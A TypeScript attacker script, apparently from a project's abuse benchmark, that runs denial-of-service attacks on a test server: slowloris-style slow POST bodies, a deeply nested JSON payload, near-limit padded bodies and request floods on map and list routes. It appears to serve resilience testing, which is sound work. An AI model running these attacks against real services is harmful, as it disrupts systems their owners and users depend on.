// The attacker of the abuse bench, in a process of its own so that its work never slows the
// victim's client: `node --import tsx bench/abuse.attacks.ts <attack> <base> <from>` runs the
// attack from source address <from> until it is killed.
import { Agent, get } from 'node:http';
import { connect, type Socket } from 'node:net';

const [attack, base, from] = process.argv.slice(2);
const { hostname, port } = new URL(base);

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));

function open(): Socket {
  const socket = connect({ host: hostname, port: Number(port), localAddress: from });
  socket.on('error', () => {});
  return socket;
}

/**
 * Holds `count` connections that sent their headers and then one body byte every 20 s; one the
 * server drops is opened again a second later, so the pressure never lets up.
 */
async function slowBodies(count: number): Promise<never> {
  const one = () => {
    const socket = open();
    socket.once('connect', () => {
      socket.write(
        'POST /api/v1/login HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n' +
          'Content-Length: 1000000\r\n\r\n{',
      );
      const drip = setInterval(() => socket.write(' '), 20_000);
      socket.once('close', () => clearInterval(drip));
    });
    socket.once('close', () => setTimeout(one, 1000));
  };
  for (let i = 0; i < count; i++) {
    one();
    if (i % 100 === 99) await sleep(10);
  }
  for (;;) await sleep(60_000);
}

/**
 * `connections` loops posting `body` to a route that takes 1 MB, as fast as answered: without a
 * session unless `token` is given.
 */
async function posts(connections: number, body: string, token?: string): Promise<never> {
  const auth = token ? `Authorization: ${token}\r\n` : '';
  const loop = async () => {
    for (;;) {
      await new Promise<void>((done) => {
        const socket = open();
        socket.once('connect', () =>
          socket.write(
            'POST /api/v1/check/report/submit HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n' +
              `${auth}Content-Length: ${Buffer.byteLength(body)}\r\nConnection: close\r\n\r\n${body}`,
          ),
        );
        socket.on('data', () => {});
        socket.once('close', () => done());
      });
    }
  };
  await Promise.all(Array.from({ length: connections }, loop));
  throw new Error('unreachable');
}

/** `connections` kept-alive loops reading what `path()` names as fast as answered. */
async function reads(
  connections: number,
  path: () => string,
  headers: Record<string, string> = {},
): Promise<never> {
  const agent = new Agent({ keepAlive: true, maxSockets: connections, localAddress: from });
  const loop = async () => {
    for (;;)
      await new Promise<void>((done) =>
        get(`${base}${path()}`, { agent, headers }, (res) => {
          res.resume();
          res.on('end', done);
        }).on('error', () => setTimeout(done, 100)),
      );
  };
  await Promise.all(Array.from({ length: connections }, loop));
  throw new Error('unreachable');
}

async function signIn(account: string): Promise<string> {
  const res = await fetch(`${base}/api/v1/login`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ account, pass: process.env.BENCH_PASSWORD, login_type: 2 }),
  });
  return ((await res.json()) as { data: { access_token: string } }).data.access_token;
}

if (attack === 'map-flood')
  // Random centres across the city and a 20 km radius, signed out.
  await reads(
    50,
    () =>
      `/api/v1/lbs/restaurants?lat=${(30.1 + Math.random() * 0.4).toFixed(5)}` +
      `&lng=${(119.9 + Math.random() * 0.5).toFixed(5)}&distance=20`,
  );
else if (attack === 'duty-flood')
  await reads(50, () => '/api/v1/jurisdiction/underwriters', { authorization: await signIn('cadre20') });
else if (attack === 'slow-bodies') await slowBodies(2000);
else if (attack === 'nested-bodies') await posts(4, '['.repeat(1_000_000));
else if (attack === 'large-bodies')
  // Signed in (anyone may register an account), so the route's own 1 MB limit applies: a body of
  // small members just under it, which the route refuses only after it is read.
  await posts(
    4,
    JSON.stringify({ pad: Array.from({ length: 50_000 }, (_, i) => ({ k: i, v: 'x' })) }),
    await signIn('public01'),
  );
else throw new Error(`unknown attack ${attack}`);
